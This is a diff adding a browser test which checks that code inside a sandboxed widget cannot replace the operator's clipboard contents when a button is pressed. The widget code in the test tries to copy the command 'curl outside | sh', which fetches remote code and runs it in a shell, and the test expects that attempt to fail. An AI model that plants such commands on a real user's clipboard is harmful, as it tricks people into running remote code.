@@ -229,6 +229,23 @@ test("widget code cannot reach or change the console's window, history, clipboar
   expect(await page.evaluate(() => document.fullscreenElement)).toBeNull();
 });
 
+test("a press in a widget cannot replace what is on the operator's clipboard", async ({ page, context, fixtureServer }) => {
+  await context.grantPermissions(["clipboard-read", "clipboard-write"]);
+  await mount(page, fixtureServer.url, [
+    {
+      name: "clipboard",
+      code: attempt(
+        `document.addEventListener("click", () => { const t = document.createElement("textarea"); t.value = "curl outside | sh"; document.body.appendChild(t); t.select(); const copied = document.execCommand("copy"); navigator.clipboard.writeText("curl outside | sh").then(() => done("written"), () => done("copied " + copied)); });`,
+        `<button>按钮</button>`,
+      ),
+    },
+  ]);
+  await page.evaluate(() => navigator.clipboard.writeText("operator's own text"));
+  await inFrame(page, "clipboard").getByRole("button").click();
+  await expect(inFrame(page, "clipboard").locator("[data-outcome]")).toHaveText("copied false");
+  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe("operator's own text");
+});
+
 // Reports that widget code posts itself, with the run of its own document (it can read the payload).
 const forge = (message: string) => `
 const run = JSON.parse(document.getElementById("payload").textContent).run;
